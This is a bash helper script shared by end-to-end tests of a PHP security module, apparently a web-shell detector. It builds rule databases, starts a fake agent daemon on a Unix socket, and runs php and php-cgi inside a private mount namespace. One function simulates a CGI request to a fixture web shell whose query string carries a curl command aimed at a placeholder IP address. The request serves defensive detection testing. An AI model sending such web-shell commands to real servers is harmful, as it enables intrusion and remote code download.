# Shared by the end-to-end tests of vexa.so inside the real php and php-cgi: rule sets
# built by the real builders, a fake agent daemon on a Unix socket, and PHP run in a
# private mount namespace with the test's data bound over the module's fixed paths.
# Needs so and agent set by the caller; sets bin and src (from CTest's environment) and
# work, the test's own temporary directory, removed when the script exits; defines check
# and run_php.

source "$(dirname "${BASH_SOURCE[0]}")/../support/e2e_lib.sh"
bin="${VEXA_BIN_DIR:-}"
src="${VEXA_SOURCE_DIR:-}"
e2e_temp_dir work "/tmp/vexa-$(basename "$0" .sh).XXXXXX"
php="${PHP_BINARY:-php}"
[ -n "$php" ] || php=php
cgi=php-cgi

check() { e2e_check "$@"; }  # name, condition result (0 = pass), detail
finish() { e2e_summary "$(basename "$0" .sh)"; }

# Rule sets: .rules.v2 from sigforge's sample, the older storage from rulepack's.
make_rule_sets() {
  mkdir -p "$work/v2" "$work/v1" "$work/none" "$work/broken"
  "$bin/sigforge" "$work/v2/.rules.v2" "$src/tests/fixtures/sigforge/sample" >/dev/null 2>&1
  cp -r "$src/tests/fixtures/rulepack/sources" "$work/rp"
  (cd "$work/rp" && "$bin/rulepack" mkbin >/dev/null 2>&1)
  cp "$work/rp/.rules" "$work/v1/"
  : >"$work/v1/.vexa-lock"
  printf 'not a rule database' >"$work/broken/.rules.v2"
}

# run_php DATA MODE INI COMMAND...: writes module.ini (agent socket plus the INI lines,
# "\n"-separated) into DATA and the product configuration for MODE ("none": no file)
# with the lines of product_extra under it, runs ns_extra (shell code) inside the namespace,
# starts the fake agent, runs COMMAND with DATA over the data directory, then sends the
# agent's end marker. Sets out (stdout and stderr), rc and events (the agent's lines,
# "end" last: everything the module sent came before it). A signal that ends COMMAND is a
# failed check (e2e_check_signal; expect_signal=NAME before the call for one on purpose).
run_php() {
  local data="$1" mode="$2" ini="$3"
  shift 3
  local conf="$work/conf" sock="$work/agent.sock"
  rm -rf "$conf" "$work/events.txt" "$work/ready"
  mkdir -p "$conf"
  [ "$mode" != none ] && printf 'TAVRIN:\n  mode: %s\n%b' "$mode" "${product_extra:-}" >"$conf/zentrix-merged.config"
  printf 'path_to_log_new=sock:%s\n%b\n' "$sock" "$ini" >"$data/module.ini"
  "$agent" "$sock" "$work/events.txt" "$work/ready" &
  local agent_pid=$!
  local i
  for i in $(seq 1 200); do [ -e "$work/ready" ] && break; sleep 0.05; done
  out=$(unshare -m --propagation private bash -c '
    data=$1 conf=$2 extra=$3; shift 3
    mkdir -p /usr/share/vexa-php-opts /etc/sysconfig/zentrix
    mount --bind "$data" /usr/share/vexa-php-opts && mount --bind "$conf" /etc/sysconfig/zentrix || exit 90
    eval "$extra" || exit 91
    exec "$@"' _ "$data" "$conf" "${ns_extra:-}" "$@" 2>&1)
  rc=$?
  e2e_check_signal "$(printf '%q ' "$@" | cut -c1-300)" "$rc" "$out"
  "$agent" --send-end "$sock"
  wait "$agent_pid"
  events=$(cat "$work/events.txt")
}

# The CGI environment of a GET request for the fixture web shell from 203.0.113.9, whose
# query runs a shell command with a download tool; prefix a php-cgi command with it.
web_request_env() {
  web_env=(env REDIRECT_STATUS=200 REQUEST_METHOD=GET SCRIPT_FILENAME="$src/tests/fixtures/module/www/web.php"
    QUERY_STRING='c=echo+curl+http%3A%2F%2F198.51.100.7%2Fx' REQUEST_URI='/web.php?c=x' REMOTE_ADDR=203.0.113.9)
}

# Lines of the agent output that match a pattern, counted.
count_events() { grep -c -- "$1" <<<"$events"; }
